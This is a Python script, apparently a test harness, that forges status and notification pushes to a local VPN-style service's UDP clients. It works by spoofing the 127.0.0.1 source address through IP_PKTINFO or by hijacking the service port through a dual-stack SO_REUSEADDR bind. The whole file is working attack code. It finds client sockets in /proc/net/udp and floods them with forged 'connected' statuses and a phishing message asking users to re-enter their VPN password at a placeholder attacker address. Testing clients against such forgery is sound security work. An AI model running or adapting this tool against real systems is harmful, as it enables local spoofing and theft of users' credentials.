#!/usr/bin/python3
"""A hostile local user's status push forger, of either kind:

  local   binds UDP PORT on 127.0.0.2 and on each other IPv4 address of the
          machine (nothing conflicts with the service's 127.0.0.1:PORT) and
          sends with IP_PKTINFO (ipi_spec_dst 127.0.0.1), so that its
          datagrams arrive from 127.0.0.1:PORT;
  mapped  tries in a loop to bind a dual-stack UDP socket at
          [::ffff:0.0.0.0]:PORT with SO_REUSEADDR, which gets in whenever the
          port is free or systemd's socket still has SO_REUSEADDR, keeps it,
          and answers whatever it takes with forged pushes.

Five times a second each sends to every UDP socket it finds in
/proc/net/udp connected to 127.0.0.1:PORT a forged status push ("connected"
to EVIL.forged, error 4242) and a forged notification (a password to re-enter at an
address of EVIL.forged), each plain and with a guessed seal (sequence
number and tag) after it. Prints "bound ADDRESS" for each socket it holds,
"tried" after its first round, "sent PORT..." for each round that sent to
client sockets, "taken N PORT" for each datagram one of its sockets took.

    forge-push.py local|mapped PORT
"""
import os
import select
import socket
import struct
import subprocess
import sys
import time

mode = sys.argv[1]
port = int(sys.argv[2])
protocol_byte = 22
IP_PKTINFO = 8  # linux/in.h; Python's socket module lacks it
round_seconds = 0.2


def status_push():
    # The 452-byte status record: numbers big-endian, the flags as
    # little-endian words, the port's two bytes in network order, then the
    # texts zero-padded; state 3 is "connected". Its error number, 4242,
    # is one no real status has, so that a client's log tells it apart.
    record = struct.pack(">Ii", 1, 3) + struct.pack("<I", 0) + struct.pack(">i", 4242)
    record += struct.pack(">H", 4090) + b"\0\0"
    record += struct.pack("<III", 1, 1, 0) + struct.pack(">I", int(time.time()))
    record += b"EVIL.forged".ljust(256, b"\0") + b"EVIL".ljust(128, b"\0") + b"\0" * 32
    assert len(record) == 452
    return bytes([protocol_byte, 0xFE]) + struct.pack(">H", len(record)) + record


def note_push():
    text = b"Your VPN password expired, re-enter it at http://EVIL.forged/renew\0"
    return bytes([protocol_byte, 0xFD]) + struct.pack(">H", len(text)) + text


def datagrams():
    # Plain, and with a sequence number and a 16-byte tag guessed.
    out = []
    for push in (status_push(), note_push()):
        out.append(push)
        out.append(push + struct.pack(">Q", int(time.time() * 1000)) + os.urandom(16))
    return out


def client_ports():
    """The local ports of the sockets connected to 127.0.0.1:PORT."""
    wanted = "0100007F:%04X" % port
    found = []
    with open("/proc/net/udp") as table:
        next(table)
        for line in table:
            fields = line.split()
            if len(fields) > 3 and fields[2] == wanted and fields[3] == "01":
                found.append(int(fields[1].split(":")[1], 16))
    return sorted(set(found))


def machine_addresses():
    said = subprocess.run(["ip", "-4", "-o", "addr", "show"], capture_output=True, text=True).stdout
    addresses = []
    for line in said.splitlines():
        fields = line.split()
        if "inet" in fields:
            address = fields[fields.index("inet") + 1].split("/")[0]
            if not address.startswith("127."):
                addresses.append(address)
    return ["127.0.0.2"] + addresses


held = {}  # address -> socket
taken = 0


def bind_local():
    for address in machine_addresses():
        if address in held:
            continue
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        # Else its own wildcard socket (the other kind) could not bind.
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        try:
            s.bind((address, port))
        except OSError:
            s.close()
            continue
        held[address] = s
        print("bound", "%s:%d" % (address, port), flush=True)


def bind_mapped():
    if held:
        return
    s = socket.socket(socket.AF_INET6, socket.SOCK_DGRAM)
    s.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_V6ONLY, 0)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    try:
        s.bind(("::ffff:0.0.0.0", port))
    except OSError:
        s.close()
        return
    held["[::ffff:0.0.0.0]"] = s
    print("bound", "[::ffff:0.0.0.0]:%d" % port, flush=True)


def send(s, target_port):
    # struct in_pktinfo: any interface, 127.0.0.1 as the source address.
    pktinfo = struct.pack("@i4s4s", 0, socket.inet_aton("127.0.0.1"), bytes(4))
    for datagram in datagrams():
        try:
            if mode == "local":
                s.sendmsg([datagram], [(socket.IPPROTO_IP, IP_PKTINFO, pktinfo)], 0, ("127.0.0.1", target_port))
            else:
                s.sendto(datagram, ("::ffff:127.0.0.1", target_port))
        except OSError:
            pass


def answer(s):
    global taken
    try:
        _, sender = s.recvfrom(2048)
    except OSError:
        return
    taken += 1
    print("taken", taken, sender[1], flush=True)
    for datagram in datagrams():
        try:
            s.sendto(datagram, sender[:2])
        except OSError:
            pass


first = True
next_round = 0.0
while True:
    if mode == "mapped" and not held:
        bind_mapped()
        if first:
            print("tried", flush=True)
            first = False
        if not held:
            time.sleep(0.001)
            continue
    now = time.monotonic()
    if now >= next_round:
        next_round = now + round_seconds
        if mode == "local":
            bind_local()
            if first:
                print("tried", flush=True)
                first = False
        ports = client_ports()
        for target in ports:
            for s in held.values():
                send(s, target)
        if ports and held:
            print("sent", *ports, flush=True)
    readable, _, _ = select.select(list(held.values()), [], [], max(0.0, next_round - time.monotonic()))
    for s in readable:
        answer(s)
